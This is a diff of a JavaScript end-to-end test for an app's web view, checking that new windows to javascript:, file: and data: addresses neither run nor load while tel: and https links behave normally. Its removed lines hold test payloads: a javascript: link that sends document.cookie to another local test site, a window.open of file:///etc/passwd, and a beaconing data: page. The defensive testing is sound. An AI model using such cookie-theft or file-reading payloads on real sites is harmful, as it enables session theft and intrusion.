@@ -9,9 +9,18 @@ import { startSite } from '../../tools/driver/https_site.mjs';
 import { buildApp, click, launchApp, makeHome, siteConfigFor, startDisplay } from '../../tools/driver/linux_app.mjs';
 import { registerHandlers } from '../../tools/driver/xdg_handlers.mjs';
 import { importFromCode } from '../../tools/driver/code_figures.mjs';
+import { pause, waitUntil } from '../../tools/driver/waits.mjs';
 
-/** @type {{ postedForm: { name: string, path: string, fields: readonly (readonly [string, string])[] }, postedBody: string }} */
-const { postedForm, postedBody } = await importFromCode('tests/contracts/new_window_cases.ts');
+/**
+ * Every host's cases, with the site and the other site as written there (placeholders for the
+ * local sites here), and the posted form.
+ * @type {{
+ *   newWindowCases: readonly { name: string, url: string, from: 'page' | 'frame', outcome: 'stays' | 'loads' | 'dialler' }[],
+ *   siteOrigin: string, otherOrigin: string,
+ *   postedForm: { name: string, path: string, fields: readonly (readonly [string, string])[] }, postedBody: string,
+ * }}
+ */
+const { newWindowCases, siteOrigin, otherOrigin, postedForm, postedBody } = await importFromCode('tests/contracts/new_window_cases.ts');
 
 /** @type {Awaited<ReturnType<typeof startDisplay>>} */
 let display;
@@ -30,21 +39,17 @@ let app;
 
 /** What the site's form action got: each request's method and body. @type {{ method: string, body: string }[]} */
 const posted = [];
-const sleep = (/** @type {number} */ ms) => new Promise((resolve) => setTimeout(resolve, ms));
 const html = (/** @type {string} */ body) => ({ body: `<!doctype html><meta charset="utf-8"><meta name="viewport" content="width=device-width"><body style="margin:0">${body}</body>` });
 const box = 'display:block;height:70px;font:20px sans-serif';
 
-/** What another site's script would do with the site's page, were it to run there: send its cookie home. */
-const steal = () => `void(new Image().src='${other.url('/report')}?stolen='+encodeURIComponent(document.cookie)+'&at='+encodeURIComponent(location.href))`;
-/** An inline page that reports if it is ever loaded. */
-const dataPage = () => `data:text/html,<script>new Image().src='${other.url('/report')}?data=loaded'</script><p>a page that looks like the site</p>`;
+/** A case's address with the local sites in place of the ones the cases name. @param {string} url */
+const localised = (url) => url.replaceAll(otherOrigin, other.origin()).replaceAll(siteOrigin, site.origin());
 
-/** The new windows each page and frame asks for, one link or button each, filling the box. */
-const openers = () => ({
-  javascript: `<a id="javascript" target="_blank" href="javascript:${steal()}" style="${box}">javascript</a>`,
-  file: `<button id="file" style="${box};width:100%" onclick="window.open('file:///etc/passwd')">file</button>`,
-  data: `<a id="data" target="_blank" href="${dataPage().replace(/"/g, '&quot;')}" style="${box}">data</a>`,
-});
+/** The opener of a case's window, filling the box: a link with target=_blank, or window.open for a local file, which a link could not name. @param {string} url */
+const opener = (url) =>
+  url.startsWith('file:')
+    ? `<button id="open" style="${box};width:100%" onclick="window.open(${JSON.stringify(url).replace(/"/g, '&quot;')})">open</button>`
+    : `<a id="open" target="_blank" href="${url.replace(/&/g, '&amp;').replace(/"/g, '&quot;')}" style="${box}">open</a>`;
 
 before(async () => {
   display = await startDisplay();
@@ -52,17 +57,18 @@ before(async () => {
   // Other sites: other ports, so other origins; the same test certificate, so the view shows them.
   other = await startSite({ certificate: site.certificate });
   third = await startSite({ certificate: site.certificate });
-  const frameOf = (/** @type {string} */ name) => html(`${openers()[/** @type {'javascript' | 'file' | 'data'} */ (name)]}`);
-  for (const name of ['javascript', 'file', 'data']) other.route(`/frame-${name}`, frameOf(name));
   site.route('/', html('<p>home</p>'));
-  site.route('/page', html(`<script>document.cookie = 'secret=site-only; path=/';</script>
-${Object.values(openers()).join('')}
-<a id="tel" target="_blank" href="tel:+15550177" style="${box}">call in a new window</a>
-<a id="web" target="_blank" href="${other.url('/landed')}" style="${box}">another site in a new window</a>`));
-  for (const name of ['javascript', 'file', 'data']) {
-    site.route(`/framed-${name}`, html(`<script>document.cookie = 'secret=site-only; path=/';</script><iframe id="frame" src="${other.url(`/frame-${name}`)}" style="border:0;width:100%;height:100px"></iframe>`));
-  }
-  other.route('/landed', html('<p>landed</p>'));
+  const cookie = "<script>document.cookie = 'secret=site-only; path=/';</script>";
+  newWindowCases.forEach(({ url, from }, i) => {
+    const open = opener(localised(url));
+    if (from === 'page') site.route(`/case-${i}`, html(`${cookie}${open}`));
+    else {
+      other.route(`/opener-${i}`, html(open));
+      site.route(`/case-${i}`, html(`${cookie}<iframe id="frame" src="${other.url(`/opener-${i}`)}" style="border:0;width:100%;height:100px"></iframe>`));
+    }
+  });
+  other.route('/landing', html('<p>landed</p>'));
+  site.route('/account', html('<p>account</p>'));
   // A sign-in: the site opens the provider in a new window; a frame of a third site in the
   // provider's page tries to close the top page; the provider goes on to its last page, which
   // closes its window.
@@ -120,43 +126,33 @@ async function clickOn(selector, inFrame) {
 /** Waits until the app has seen the click since `from`, and what it may start has had time to happen. @param {number} from */
 async function clicked(from) {
   await app.waitFor((e) => e.event === 'user-input', { from });
-  await sleep(1500);
+  await pause(1500);
 }
 
-test('new windows to javascript:, file: and data: from the site\'s page and from a frame of another site: none runs or loads', async () => {
-  for (const [name, where] of /** @type {const} */ ([['javascript', 'frame'], ['file', 'page'], ['file', 'frame'], ['data', 'page'], ['data', 'frame']])) {
-    const page = where === 'page' ? site.url('/page') : site.url(`/framed-${name}`);
-    await show(page);
-    const from = app.events.length;
-    await clickOn(`#${name}`, where === 'frame' ? '#frame' : undefined);
-    await clicked(from);
-    const label = `${name}: from the ${where}`;
-    assert.equal(await app.uri(), page, `${label}: the site's page stays`);
-    assert.equal(app.events.slice(from).filter((e) => e.event === 'load-stop').length, 0, `${label}: nothing else loaded`);
-    assert.equal(await app.eval("document.cookie.includes('secret=site-only')"), true, `${label}: the site's page is still the site's`);
+test("every host's new-window cases: what the gate refuses neither runs nor loads, an https window loads in the view, tel: opens the dialler", async (t) => {
+  for (const [i, { name, url, from, outcome }] of newWindowCases.entries()) {
+    await t.test(name, async () => {
+      const page = site.url(`/case-${i}`);
+      await show(page);
+      const start = app.events.length;
+      const launched = handlers.launches().length;
+      await clickOn('#open', from === 'frame' ? '#frame' : undefined);
+      if (outcome === 'loads') {
+        await app.waitFor((e) => e.event === 'load-stop' && e.url === localised(url), { from: start });
+        return;
+      }
+      if (outcome === 'dialler') {
+        const launches = await handlers.waitForLaunches(launched + 1);
+        assert.deepEqual(launches.at(-1), { handler: 'tel', args: [url] });
+      } else {
+        await clicked(start);
+      }
+      assert.equal(await app.uri(), page, "the site's page stays");
+      assert.equal(app.events.slice(start).filter((e) => e.event === 'load-stop').length, 0, 'nothing else loaded');
+      assert.deepEqual(await app.eval("[document.cookie.includes('secret=site-only'), document.title]"), [true, ''], "the site's page is still the site's, no script ran in it");
+    });
   }
   assert.deepEqual(other.reports.map((r) => r.query), [], "the other site got nothing: no script of its ran in the site's page, no inline page loaded");
-});
-
-test('a javascript: new window from the site\'s own page runs nowhere either', async () => {
-  await show(site.url('/page'));
-  const from = app.events.length;
-  await clickOn('#javascript');
-  await clicked(from);
-  assert.equal(await app.uri(), site.url('/page'));
-  assert.deepEqual(other.reports.map((r) => r.query), []);
-});
-
-test('a tel: link with target=_blank opens the dialler; an https one loads in the view', async () => {
-  await show(site.url('/page'));
-  const launched = handlers.launches().length;
-  await clickOn('#tel');
-  const launches = await handlers.waitForLaunches(launched + 1);
-  assert.deepEqual(launches.at(-1), { handler: 'tel', args: ['tel:+15550177'] });
-  assert.equal(await app.uri(), site.url('/page'), 'the page stays');
-  const from = app.events.length;
-  await clickOn('#web');
-  await app.waitFor((e) => e.event === 'load-stop' && e.url === other.url('/landed'), { from });
 });
 
 test('a sign-in page opened as a new window closes itself: the site\'s page is back, in its own history entry', async () => {
@@ -164,11 +160,8 @@ test('a sign-in page opened as a new window closes itself: the site\'s page is b
   const from = app.events.length;
   await clickOn('#signin');
   await app.waitFor((e) => e.event === 'load-stop' && e.url === other.url('/provider'), { from });
-  for (let polls = 0; (await app.eval('window.frameTried === true')) !== true; polls++) {
-    assert.ok(polls < 100, "the third site's frame tried top.close()");
-    await sleep(50);
-  }
-  await sleep(300);
+  await waitUntil(async () => (await app.eval('window.frameTried === true')) === true, "the third site's frame tried top.close()");
+  await pause(300);
   assert.equal(await app.uri(), other.url('/provider'), 'a frame of another site cannot close the page');
   // The provider goes on to its last page, in the same flow, which closes the window.
   const done = app.events.length;
@@ -181,11 +174,8 @@ test('a sign-in page opened as a new window closes itself: the site\'s page is b
 
   // A page not opened as a window is not closed: the engine's own rule.
   await show(site.url('/closes'));
-  for (let polls = 0; (await app.eval('window.closeCalled === true')) !== true; polls++) {
-    assert.ok(polls < 100, 'the page called close()');
-    await sleep(50);
-  }
-  await sleep(500);
+  await waitUntil(async () => (await app.eval('window.closeCalled === true')) === true, 'the page called close()');
+  await pause(500);
   assert.equal(await app.uri(), site.url('/closes'), 'the page stays');
 });
 
